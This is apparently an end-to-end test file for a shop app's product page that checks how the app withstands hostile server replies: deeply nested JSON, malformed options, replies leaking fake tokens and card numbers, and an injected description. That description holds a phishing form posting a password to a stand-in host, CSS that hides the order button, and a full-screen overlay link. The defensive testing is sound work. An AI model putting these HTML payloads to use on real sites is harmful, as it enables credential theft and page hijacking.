// Replies a shop server should never send, on the goods road: a reply nested far too deep,
// replies that carry a member record and an error page that echoes the request, and a
// description that tries to ask for a password and cover the page.
import { describe, expect, it } from 'vitest'
import { readData } from '../dev/shop-server/data.mjs'
import { appUrl, screenshot, shop, shopUrl, useBrowser, type Phone } from './support'

const { newPhone } = useBrowser()

/**
 * goodsPage stores this as the customer's login, and the console test searches the log for the
 * same constant, so the two cannot drift apart.
 */
const TOKEN = 'tk-e2e-secret-4711'

/** What the shop answers a route now, read from outside the app. */
/** A goods reply as the shop sends it, open to change. */
interface GoodsReply {
  data: { goods: Record<string, unknown>; [key: string]: unknown }
}

/**
 * Asks the shop directly from the test process, without the app. Tests fetch a reply here first,
 * change the copy and hand it to shop.route, so whatever they leave alone stays as the shop sends
 * it.
 */
async function shopReply(route: string, fields: Record<string, string>): Promise<GoodsReply> {
  const res = await fetch(`${shopUrl}/app/api.php?r=${route}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
    body: new URLSearchParams(fields).toString(),
  })
  // The cast checks nothing at run time: a reply without `data.goods` fails only where a test
  // writes into it.
  return (await res.json()) as GoodsReply
}

/** The goods page of `id` for a logged-in customer; `watch` sees the page before the app starts. */
async function goodsPage(id: string, watch?: (phone: Phone) => void): Promise<Phone> {
  // A first start is needed before the login can be written, because localStorage belongs to the
  // app's origin. The goto below starts the app again, now with the token and the launch link.
  const phone = await newPhone()
  const { page } = phone
  await page.evaluate((token) => {
    localStorage.setItem('kvnZl_token', JSON.stringify(token))
    localStorage.setItem('kvnZl_userInfo', JSON.stringify({ openid: 'op-e2e', mobile: '13800138000' }))
  }, TOKEN)
  // Called after the login is stored and before the second start, so listeners added by `watch`
  // hear that start from its first request and console line.
  watch?.(phone)
  const link = `korvane://page=shopPages/pages/shopDetail/shopDetail&query=${encodeURIComponent('id=' + id)}`
  // The query ends up encoded twice: `id=245` is `id%3D245` inside the link and `id%253D245` in
  // the address. Reading the `launch` parameter undoes one layer, and the link keeps its own.
  await page.goto(`${appUrl}?launch=${encodeURIComponent(link)}`)
  await expect.poll(async () => (await phone.view())?.title, { timeout: 5000 }).toBe('商品详情')
  await page.locator('.footer-bar__main').waitFor()
  return phone
}

// Vant's icon font names a copy on a CDN after its inline one, which is the one used; the
// policy refuses the CDN copy when the style sheet is read.
const policyViolations = (phone: Phone) =>
  phone.consoleErrors.filter((e) => /Content Security Policy/i.test(e) && !/^Loading the font /.test(e))

describe('hostile replies on the goods road', () => {
  it('an order reply nested 100,000 deep is a failed call: the indicator goes within a second, the page stays usable', async () => {
    const levels = 100_000
    // Put together as text, so the test itself never has to walk 100,000 levels. With two levels
    // it would read {"a":{"a":0}}.
    const deep = '{"a":'.repeat(levels) + '0' + '}'.repeat(levels)
    // The reply is well-formed JSON with a success status, so its depth is the one thing that can
    // make the call fail.
    await shop.route({ route: 'aliApplet.order.create', body: `{"status":0,"msg":"success","data":${deep}}` })
    const phone = await goodsPage('245')
    const { page } = phone

    await page.locator('.footer-bar__main').tap()
    await page.locator('.picker').waitFor({ state: 'visible' })
    // The wait is set up before the tap; set up afterwards, it could miss a quick reply.
    const replied = page.waitForResponse((r) => r.url().includes('r=aliApplet.order.create'))
    await page.locator('.picker__confirm').tap()
    // finished() resolves once the whole body has arrived, so the second measured below leaves out
    // the transfer of this large reply.
    await (await replied).finished()
    const repliedAt = Date.now()
    await expect.poll(() => page.locator('.kv-loading:visible').count(), { timeout: 1000, interval: 50 }).toBe(0)
    // The poll's own limit starts slightly after `repliedAt`, so the full time since the reply is
    // checked as well.
    expect(Date.now() - repliedAt).toBeLessThan(1000)
    // The poll gives an array, so toContain asks for a visible toast whose whole text equals this,
    // not for a part of one.
    await expect.poll(() => page.locator('.van-toast:visible').allTextContents()).toContain('操作失败，请重试')
    expect(await page.evaluate(() => localStorage.getItem('kvnZl_orderData'))).toBe(null)

    // Still usable: the picker closes with the back key, and the next one leaves the page.
    await phone.pressBack()
    // The second press has to wait until the picker is gone, or the picker could still take it.
    await page.locator('.picker').waitFor({ state: 'hidden' })
    await phone.pressBack()
    await expect.poll(() => phone.view(), { timeout: 5000 }).toMatchObject({ back: false, tab: '首页' })
    expect(policyViolations(phone)).toEqual([])
  })

  it('a picker with a null option and an option without an id of its own: usable, and no order without an option', async () => {
    const picker = readData('goods-245').picker as { options: Record<string, unknown>[] }
    // Turned into a string, this array reads `10`, so code that converts loosely would take it for
    // a real id.
    picker.options[0].id = ['10']
    await shop.route({
      route: 'goods.get_picker',
      json: { status: 0, data: { ...picker, options: [null, ...picker.options] } },
    })
    const phone = await goodsPage('245')
    const { page } = phone

    await page.locator('.footer-bar__main').tap()
    await page.locator('.picker').waitFor({ state: 'visible' })
    await page.locator('.picker__confirm').tap()
    await expect.poll(() => page.locator('.van-toast:visible').allTextContents()).toContain('超出库存数量')
    // Read after the toast has shown, when the tap has already been answered, so an empty log
    // means the refusal came before any request.
    expect(await shop.log('aliApplet.order.create')).toEqual([])
    await expect.poll(() => page.locator('.kv-loading:visible').count()).toBe(0)

    await phone.pressBack()
    await page.locator('.picker').waitFor({ state: 'hidden' })
    await phone.pressBack()
    await expect.poll(() => phone.view(), { timeout: 5000 }).toMatchObject({ back: false, tab: '首页' })
  })

  it('no console line carries the token, phone, ID-card or card numbers of replies and of an echoing error page', async () => {
    // The keys come in several spellings, here bankCardNo, CVV2 and Access_Token, below Mobile,
    // ID-Card-No and bank_card, so masking that knows just one style does not pass.
    const member = {
      ...readData('member'),
      bankCardNo: '6222021234567890123',
      CVV2: '987',
      Access_Token: 'at-e2e-secret-0815',
    }
    const detail = await shopReply('goods.get_detail', { id: '245' })
    detail.data.member = member
    // These numbers sit inside the goods, under a key that does not say member, so hiding the
    // member record alone is not enough.
    detail.data.goods.merchant = {
      Mobile: '13700137000',
      'ID-Card-No': '11010119850101002X',
      bank_card: '6228480402564890018',
    }
    await shop.route({ route: 'goods.get_detail', json: detail })
    const echoed = new URLSearchParams({ token: TOKEN, mobile: '13800138000', id_card: '110101199003071234' })
    await shop.route({
      route: 'aliApplet.order.create',
      httpStatus: 500,
      body: `<br /><b>Warning</b>: Undefined index in api.php: ${echoed}&bank_card_no=6222021234567890123<br />`,
    })

    // Holds promises because reading a message's arguments takes time. Each is pushed as its
    // message arrives, which keeps the order of the lines.
    const lines: Promise<string>[] = []
    // text() may shorten a logged object, so each argument's full value is read too. An argument
    // that can no longer be read becomes `?`; otherwise a single one would reject the whole
    // Promise.all.
    const phone = await goodsPage('245', ({ page }) =>
      page.on('console', (msg) =>
        lines.push(
          Promise.all(msg.args().map((a) => a.jsonValue().catch(() => '?'))).then(
            (values) => `${msg.text()} ${JSON.stringify(values)}`,
          ),
        ),
      ),
    )
    await phone.page.locator('.footer-bar__main').tap()
    await phone.page.locator('.picker').waitFor({ state: 'visible' })
    await phone.page.locator('.picker__confirm').tap()
    await expect.poll(() => phone.page.locator('.van-toast:visible').allTextContents()).toContain('操作失败，请重试')

    const log = (await Promise.all(lines)).join('\n')
    // The road was logged: the requests, the member record's place, the error page's size.
    expect(log).toContain('请求参数')
    // These positive checks give the list below its meaning: an app that logged nothing would pass
    // it as well.
    expect(log).toContain('[member record]')
    expect(log).toMatch(/\[\d+ characters of [^\]]+\]/)
    for (const secret of [
      TOKEN,
      'at-e2e-secret-0815',
      '13800138000',
      '13900139000',
      '13700137000',
      '110101199003071234',
      '11010119850101002X',
      '6222021234567890123',
      '6228480402564890018',
    ])
      expect(log, secret).not.toContain(secret)
  })

  it('a description with a form, a password field, a style sheet and a full-screen link shows as text, the order button in sight', async () => {
    const detail = await shopReply('goods.get_detail', { id: '245' })
    detail.data.goods.content =
      '<p>体验机说明</p>' +
      '<form action="http://elsewhere.example/steal" method="post"><input type="password" name="pwd" placeholder="支付密码"><button>提交</button></form>' +
      '<style>.footer-bar__main{display:none!important}.footer-bar{visibility:hidden}</style>' +
      '<a href="https://elsewhere.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block;background:rgba(255,0,0,.4)">领取奖励</a>' +
      // A picture over http from another host goes; one over https from any host would stay.
      '<img src="http://elsewhere.example/track.png">'
    await shop.route({ route: 'goods.get_detail', json: detail })
    const outside: string[] = []
    const phone = await goodsPage('245', ({ page }) =>
      page.on('request', (r) => void (r.url().includes('elsewhere.example') && outside.push(r.url()))),
    )
    const { page } = phone
    await expect.poll(() => page.locator('.detail__content').textContent()).toContain('领取奖励')

    expect(await page.locator('form, input, button:has-text("提交")').count()).toBe(0)
    expect(
      await page.evaluate(() =>
        Array.from(document.styleSheets).some((s) =>
          s.ownerNode?.textContent?.includes('footer-bar__main{display:none'),
        ),
      ),
    ).toBe(false)
    const outOfBlock = await page
      .locator('.detail__content *')
      .evaluateAll((els) => els.filter((el) => !['static', 'relative'].includes(getComputedStyle(el).position)).length)
    expect(outOfBlock).toBe(0)

    await page.locator('.detail__content').scrollIntoViewIfNeeded()
    // The loading indicator takes the taps until it is gone.
    await expect.poll(() => page.locator('.kv-loading:visible').count()).toBe(0)
    const button = page.locator('.footer-bar__main')
    await expect(button.isVisible()).resolves.toBe(true)
    const onTop = await button.evaluate((el) => {
      const box = el.getBoundingClientRect()
      return el.contains(document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2))
    })
    expect(onTop).toBe(true)
    await screenshot(page, 'goods-hostile-description')
    expect(outside).toEqual([])
    expect(policyViolations(phone)).toEqual([])
  })
})
